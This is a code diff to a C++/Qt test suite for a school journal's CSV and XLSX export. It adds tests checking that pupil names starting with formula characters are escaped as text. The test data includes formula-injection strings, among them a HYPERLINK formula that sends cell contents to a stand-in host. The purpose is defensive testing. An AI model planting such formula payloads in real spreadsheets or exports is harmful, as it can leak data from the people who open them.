@@ -91,8 +91,9 @@ QStringList SharedStrings(const QByteArray& xmlText) {
 
 // One cell of a sheet as a spreadsheet program read it: its type and its value.
 struct TOfficeCell {
-    QString type;   // "string", "float", "date", ... ; empty for an empty cell
-    QString value;  // the text, the number, or the ISO date and time
+    QString type;     // "string", "float", "date", ... ; empty for an empty cell
+    QString value;    // the text, the number, or the ISO date and time
+    QString formula;  // the formula it computes, if it is one
 };
 
 // The first sheet of a flat OpenDocument spreadsheet, row by row, trailing empty cells left out.
@@ -110,6 +111,7 @@ QList<QList<TOfficeCell>> FirstSheet(const QByteArray& fods) {
             const auto attributes = xml.attributes();
             TOfficeCell cell;
             cell.type = attributes.value(u"office:value-type"_s).toString();
+            cell.formula = attributes.value(u"table:formula"_s).toString();
             const int repeated =
                 std::max(1, attributes.value(u"table:number-columns-repeated"_s).toInt());
             if (cell.type == u"float")
@@ -126,6 +128,56 @@ QList<QList<TOfficeCell>> FirstSheet(const QByteArray& fods) {
         while (!row.isEmpty() && row.last().type.isEmpty()) row.removeLast();
     while (!rows.isEmpty() && rows.last().isEmpty()) rows.removeLast();
     return rows;
+}
+
+// The files as LibreOffice opens them, each as a flat OpenDocument spreadsheet in `out`/read,
+// in one start of it; what it said when that failed.
+QString ReadBySpreadsheet(const QString& out, const QStringList& files) {
+    const QString office = QStandardPaths::findExecutable(u"soffice"_s);
+    if (office.isEmpty()) return u"LibreOffice (libreoffice-calc-nogui) is not installed"_s;
+    QProcess soffice;
+    soffice.setProcessChannelMode(QProcess::MergedChannels);
+    // As a teacher's import dialog would be set: either separator, UTF-8, dates found.
+    soffice.start(
+        office,
+        QStringList{u"-env:UserInstallation=file://"_s + out + u"/profile"_s, u"--headless"_s,
+                    u"--norestore"_s, u"--infilter=CSV:44/59,34,76,1,,1033,false,true"_s,
+                    u"--convert-to"_s, u"fods"_s, u"--outdir"_s, out + u"/read"_s} +
+            files);
+    if (!soffice.waitForFinished(180000)) return u"LibreOffice did not finish"_s;
+    const QByteArray said = soffice.readAll();
+    for (const QString& file : files)
+        if (!QFile::exists(out + u"/read/"_s + QFileInfo(file).completeBaseName() + u".fods"_s))
+            return QString::fromUtf8(said);
+    return {};
+}
+
+// Names that a spreadsheet would take for a formula, as a forged log line can carry them, and
+// the CSV field each becomes.
+const QList<std::pair<QString, QString>> kFormulaNames{
+    {u"=HYPERLINK(\"http://x.example/?\"&B3&C3;\"Адкрыць\")"_s,
+     u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&B3&C3;\"\"Адкрыць\"\")\""_s},
+    {u"+375291112233"_s, u"\"'+375291112233\""_s},
+    {u"-1+Ганна"_s, u"\"'-1+Ганна\""_s},
+    {u"@SUM(A1:A9)"_s, u"\"'@SUM(A1:A9)\""_s},
+    {u"\t=1+1"_s, u"\"'\t=1+1\""_s},
+};
+
+// A journal of one run for each pupil's name, all in class 8А.
+TJournal JournalOf(const QStringList& pupils) {
+    TJournal journal;
+    for (const QString& pupil : pupils) {
+        TJournalRun run;
+        run.studentLine = pupil + u" (8А)"_s;
+        SplitStudentLine(run.studentLine, run.pupil, run.className);
+        run.when = QDateTime(QDate(2026, 3, 5), QTime(9, 7), Qt::UTC);
+        run.points = 41;
+        run.seconds = 412;
+        run.mark = 7;
+        run.computer = u"KLAS-1"_s;
+        journal.runs.append(run);
+    }
+    return journal;
 }
 
 }  // namespace
@@ -279,29 +331,19 @@ class TestJournalExport : public QObject {
     void a_spreadsheet_reads_every_export() {
         QFETCH(QString, name);
         if (converted_.isEmpty()) {
-            const QString office = QStandardPaths::findExecutable(u"soffice"_s);
-            QVERIFY2(!office.isEmpty(), "LibreOffice (libreoffice-calc-nogui) is not installed");
             const QList<int> all = AllRuns(journal_);
             QVERIFY(WriteCsv(out_.filePath(u"comma.csv"_s), journal_, all));
             QVERIFY(
                 WriteCsv(out_.filePath(u"semicolon.csv"_s), journal_, all, nullptr, kCsvSemicolon));
             QVERIFY(
                 WriteXlsx(out_.filePath(u"book.xlsx"_s), journal_, all, CountTasks(journal_, all)));
-            QProcess soffice;
-            soffice.setProcessChannelMode(QProcess::MergedChannels);
-            // As a teacher's import dialog would be set: either separator, UTF-8, dates found.
-            soffice.start(
-                office,
-                {u"-env:UserInstallation=file://"_s + out_.filePath(u"profile"_s), u"--headless"_s,
-                 u"--norestore"_s, u"--infilter=CSV:44/59,34,76,1,,1033,false,true"_s,
-                 u"--convert-to"_s, u"fods"_s, u"--outdir"_s, out_.filePath(u"read"_s),
-                 out_.filePath(u"comma.csv"_s), out_.filePath(u"semicolon.csv"_s),
-                 out_.filePath(u"book.xlsx"_s)});
-            QVERIFY(soffice.waitForFinished(180000));
-            const QByteArray said = soffice.readAll();
+            const QString failed = ReadBySpreadsheet(
+                out_.path(), {out_.filePath(u"comma.csv"_s), out_.filePath(u"semicolon.csv"_s),
+                              out_.filePath(u"book.xlsx"_s)});
+            QVERIFY2(failed.isEmpty(), qPrintable(failed));
             for (const QString& file : {u"comma"_s, u"semicolon"_s, u"book"_s}) {
                 QFile read(out_.filePath(u"read/"_s + file + u".fods"_s));
-                QVERIFY2(read.open(QIODevice::ReadOnly), said.constData());
+                QVERIFY(read.open(QIODevice::ReadOnly));
                 converted_.insert(file, read.readAll());
             }
         }
@@ -325,6 +367,79 @@ class TestJournalExport : public QObject {
                 QCOMPARE(row[3 + c].value.toInt(), numbers[c]);
             }
             QCOMPARE(row[8].value, run.computer);
+        }
+    }
+
+    // A name a spreadsheet would run as a formula is written as text: in the CSV with an
+    // apostrophe, in quotes; in the workbook as a string cell, as every name. Every other name
+    // is written as it always was.
+    void a_name_a_spreadsheet_would_run_is_text_data() {
+        QTest::addColumn<QString>("pupil");
+        QTest::addColumn<QString>("field");
+        const char* rows[] = {"=", "+", "-", "@", "TAB"};
+        for (qsizetype i = 0; i < kFormulaNames.size(); ++i)
+            QTest::addRow("starting with %s", rows[i])
+                << kFormulaNames[i].first << kFormulaNames[i].second;
+        // A computer's name read from the folder may hold even a CR.
+        QTest::newRow("starting with CR") << u"\r=1+1"_s << u"\"'\r=1+1\""_s;
+        QTest::newRow("a name") << u"Пятрова Ганна"_s << u"Пятрова Ганна"_s;
+        QTest::newRow("a hyphen within")
+            << u"Пятрова-Гуляева Ганна"_s << u"Пятрова-Гуляева Ганна"_s;
+        QTest::newRow("a comma") << u"Іваноў, Ілья"_s << u"\"Іваноў, Ілья\""_s;
+    }
+
+    void a_name_a_spreadsheet_would_run_is_text() {
+        QFETCH(QString, pupil);
+        QFETCH(QString, field);
+        const TJournal journal = JournalOf({pupil});
+        QCOMPARE(QString::fromUtf8(CsvBytes(journal, {0}).mid(3)).split(u"\r\n"_s).value(1),
+                 u"8А,%1,2026-03-05 09:07,41,66,412,600,7,KLAS-1,так,"_s.arg(field));
+
+        const QString path = out_.filePath(u"name.xlsx"_s);
+        QVERIFY(WriteXlsx(path, journal, {0}, {}));
+        const QByteArray sheet = Unzipped(path, u"xl/worksheets/sheet1.xml"_s);
+        QVERIFY(sheet.contains(R"(<c r="B2" t="s">)"));
+        QVERIFY(!sheet.contains("<f>"));
+        // A CR as the workbook writes it, in its own escape.
+        const QStringList shared = SharedStrings(Unzipped(path, u"xl/sharedStrings.xml"_s));
+        QCOMPARE(Cells(sheet, shared).value(u"B2"_s),
+                 QString(pupil).replace(u"\r"_s, u"_x000D_"_s));
+    }
+
+    // LibreOffice opens the CSV and the workbook with every such name as a text cell, in the
+    // CSV with the apostrophe before it, and no formula anywhere. (It keeps a TAB as an element
+    // of its own, left out here.)
+    void a_spreadsheet_runs_no_name() {
+        QStringList pupils, csvNames, bookNames;
+        for (const auto& [pupil, field] : kFormulaNames) {
+            pupils << pupil;
+            bookNames << QString(pupil).remove(u'\t');
+            csvNames << u'\'' + bookNames.last();
+        }
+        const TJournal journal = JournalOf(pupils);
+        QTemporaryDir out;
+        const QList<int> all = AllRuns(journal);
+        QVERIFY(WriteCsv(out.filePath(u"names.csv"_s), journal, all));
+        QVERIFY(WriteXlsx(out.filePath(u"names-book.xlsx"_s), journal, all, {}));
+        const QString failed = ReadBySpreadsheet(
+            out.path(), {out.filePath(u"names.csv"_s), out.filePath(u"names-book.xlsx"_s)});
+        QVERIFY2(failed.isEmpty(), qPrintable(failed));
+        for (const QString& file : {u"names"_s, u"names-book"_s}) {
+            QFile read(out.filePath(u"read/"_s + file + u".fods"_s));
+            QVERIFY(read.open(QIODevice::ReadOnly));
+            const QList<QList<TOfficeCell>> rows = FirstSheet(read.readAll());
+            QCOMPARE(rows.size(), 1 + pupils.size());
+            QStringList names;
+            for (const QList<TOfficeCell>& row : rows.mid(1)) {
+                for (const TOfficeCell& cell : row)
+                    QVERIFY2(cell.formula.isEmpty(), qPrintable(cell.formula));
+                QCOMPARE(row[1].type, u"string"_s);
+                names << row[1].value;
+            }
+            names.sort();
+            QStringList expected = file == u"names" ? csvNames : bookNames;
+            expected.sort();
+            QCOMPARE(names, expected);
         }
     }
 
